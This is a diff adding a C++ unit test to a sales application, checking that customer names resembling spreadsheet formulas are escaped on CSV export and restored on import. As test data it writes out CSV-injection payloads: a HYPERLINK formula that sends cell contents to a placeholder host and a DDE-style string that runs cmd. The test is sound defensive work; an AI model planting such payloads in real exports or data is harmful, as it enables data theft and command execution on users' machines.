@@ -27,6 +27,7 @@
 #include <QApplication>
 #include <QCheckBox>
 #include <QComboBox>
+#include <QFile>
 #include <QFileInfo>
 #include <QHeaderView>
 #include <QLabel>
@@ -657,6 +658,38 @@ TEST_F(SalesPageTest, TheToolbarExportsTheTickedInvoicesAndImportsThemBack)
     page->download_sample_csv();
     EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Sample CSV")));
     EXPECT_EQ(ui.unused_answers(), 0);
+}
+
+// Names a spreadsheet would run as formulas go out behind a "'" and come back as they were.
+TEST_F(SalesPageTest, FormulaLikeCustomerTextSurvivesTheExportAndImportAsText)
+{
+    const QString name = QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")");
+    const QString contact = QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0");
+    const QString phone = QStringLiteral("+44 20 7946 0000");
+    db().execute(QStringLiteral("INSERT INTO customers (code, name, contact_name, phone) VALUES ('FX1', ?, ?, ?)"),
+                 {name, contact, phone});
+    QTemporaryDir dir;
+    const QString file = dir.filePath(QStringLiteral("customers.csv"));
+    ScriptedUserInteraction ui;
+    page->tabs->setCurrentIndex(0);
+    ui.choose_save_path(file);
+    page->export_csv();
+
+    QFile written(file);
+    ASSERT_TRUE(written.open(QIODevice::ReadOnly));
+    const QString text = QString::fromUtf8(written.readAll());
+    EXPECT_TRUE(text.contains(QStringLiteral("\"'=HYPERLINK("))) << text.toStdString();
+    EXPECT_TRUE(text.contains(QStringLiteral(",'@SUM(1+1)"))) << text.toStdString();
+    EXPECT_TRUE(text.contains(QStringLiteral(",'+44 20 7946 0000,"))) << text.toStdString();
+
+    db().execute(QStringLiteral("DELETE FROM customers WHERE code = 'FX1'"));
+    ui.choose_open_path(file);
+    page->import_csv();
+    const Records back = db().query(QStringLiteral("SELECT * FROM customers WHERE code = 'FX1'"));
+    ASSERT_EQ(back.size(), 1) << ui.transcript().toStdString();
+    EXPECT_EQ(back.first().value("name").toString(), name);
+    EXPECT_EQ(back.first().value("contact_name").toString(), contact);
+    EXPECT_EQ(back.first().value("phone").toString(), phone);
 }
 
 TEST_F(SalesPageTest, MarkingOneInvoiceAsSentAsksThenPosts)
